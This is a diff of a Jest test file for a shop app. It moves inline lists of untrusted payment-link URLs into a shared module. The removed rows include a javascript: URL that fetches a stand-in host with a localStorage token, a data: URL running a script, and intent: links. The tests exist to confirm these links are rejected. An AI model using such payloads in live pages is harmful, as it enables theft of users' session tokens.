@@ -13,6 +13,7 @@ import { brand } from '@/widgets/brand';
 import { Icon } from '@/widgets/icon';
 import { payOrder, setOrderStatus, type OrderStatus } from '../support/shop';
 import { watchShop } from '../support/shop-watch';
+import { ADDRESSES } from '../support/web-addresses';
 import {
   freshPhone,
   orderUrl,
@@ -297,23 +298,19 @@ describe('order status screen', () => {
   });
 
   // Anyone can open the order link: a payment page in it is never offered nor opened.
-  it.each([
-    ['javascript:', 'javascript:fetch("https://otro.example/?t="+localStorage.getItem("k"))'],
-    ['data:', 'data:text/html,<script>alert(1)</script>'],
-    ['intent:', 'intent://pay#Intent;scheme=https;package=com.otro;end'],
-    ['a relative path', '/admin/login'],
-    ['http', 'http://otro.example/pagar'],
-    ['https', 'https://otro.example/pagar'],
-  ])('a payment page carried by the link (%s) shows no pay button', async (_case, address) => {
-    const order = await placeGuestOrder();
-    const opened = jest.spyOn(WebBrowser, 'openAuthSessionAsync');
-    const query = new URLSearchParams({ token: order.token, paymentUrl: address });
-    renderRouter('./routes', { initialUrl: `/order/${order.order_id}?${query.toString()}` });
-    jest.useRealTimers();
-    expect(await screen.findByText('Invitada de Prueba')).toBeTruthy();
-    expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
-    expect(opened).not.toHaveBeenCalled();
-  });
+  it.each(ADDRESSES)(
+    'a payment page carried by the link (%s) shows no pay button',
+    async (_case, address) => {
+      const order = await placeGuestOrder();
+      const opened = jest.spyOn(WebBrowser, 'openAuthSessionAsync');
+      const query = new URLSearchParams({ token: order.token, paymentUrl: address });
+      renderRouter('./routes', { initialUrl: `/order/${order.order_id}?${query.toString()}` });
+      jest.useRealTimers();
+      expect(await screen.findByText('Invitada de Prueba')).toBeTruthy();
+      expect(screen.queryByRole('button', { name: 'Pagar ahora' })).toBeNull();
+      expect(opened).not.toHaveBeenCalled();
+    },
+  );
 
   it('the payment page kept on the phone is still offered after leaving the screen and coming back', async () => {
     const order = await placedHere();
@@ -351,17 +348,13 @@ describe('incoming order links', () => {
 });
 
 describe('payment pages kept on the phone', () => {
-  it.each([
-    ['javascript:', 'javascript:alert(1)', null],
-    ['data:', 'data:text/html,hola', null],
-    ['intent:', 'intent://pay#Intent;end', null],
-    ['a relative path', '/pagar/5', null],
-    ['http', 'http://127.0.0.1:8787/pagar/5', 'http://127.0.0.1:8787/pagar/5'],
-    ['https', 'https://pagos.example/pagar/5', 'https://pagos.example/pagar/5'],
-  ])('an answer with %s is kept only when it is a web address', async (_case, address, kept) => {
-    await keepPaymentLink(5, address);
-    expect(await paymentLinkFor(5)).toBe(kept);
-  });
+  it.each(ADDRESSES)(
+    'an answer with %s is kept only when it is a web address',
+    async (_case, address, isWeb) => {
+      await keepPaymentLink(5, address);
+      expect(await paymentLinkFor(5)).toBe(isWeb ? address : null);
+    },
+  );
 
   it('a stored value that cannot be read counts as none', async () => {
     await AsyncStorage.setItem(PAYMENT_LINKS_KEY, '{no es json');
